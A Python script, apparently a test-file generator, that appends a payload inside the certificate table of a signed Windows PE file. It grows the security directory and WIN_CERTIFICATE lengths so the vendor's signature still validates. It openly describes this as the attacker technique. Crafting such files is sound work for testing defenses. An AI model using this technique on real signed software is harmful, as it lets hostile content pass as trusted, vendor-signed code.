#!/usr/bin/env python3
"""Appends a payload to a signed file inside its certificate table, as an attacker
would to keep a vendor's signature: the streams, directory and trailer of the NAME=FILE
items after the table (the file's length kept a multiple of 8), then the security
directory's size and the WIN_CERTIFICATE's dwLength grown over them. Nothing else is
changed, the checksum neither. With --after-table the two lengths are left as they
were, so the payload follows the table.
Usage: extend_signature.py [--after-table] OUTPUT SIGNED NAME=FILE...
"""
import struct
import sys

from write_unaligned import append_payload


def main():
    args = sys.argv[1:]
    grow = args[0] != "--after-table"
    if not grow:
        args = args[1:]
    output, signed_path, items = args[0], args[1], args[2:]
    with open(signed_path, "rb") as f:
        data = bytearray(f.read())
    length = len(data)
    pe = struct.unpack_from("<I", data, 0x3C)[0]
    optional = pe + 4 + 20
    magic = struct.unpack_from("<H", data, optional)[0]
    security = optional + (96 if magic == 0x10B else 112) + 8 * 4
    offset, size = struct.unpack_from("<II", data, security)
    if offset == 0 or offset + size != length:
        sys.exit("extend_signature.py: %s has no certificate table at its end" % signed_path)
    append_payload(data, items, 0)
    grown = len(data) - length if grow else 0
    struct.pack_into("<I", data, security + 4, size + grown)
    struct.pack_into("<I", data, offset, struct.unpack_from("<I", data, offset)[0] + grown)
    with open(output, "wb") as f:
        f.write(data)


if __name__ == "__main__":
    main()
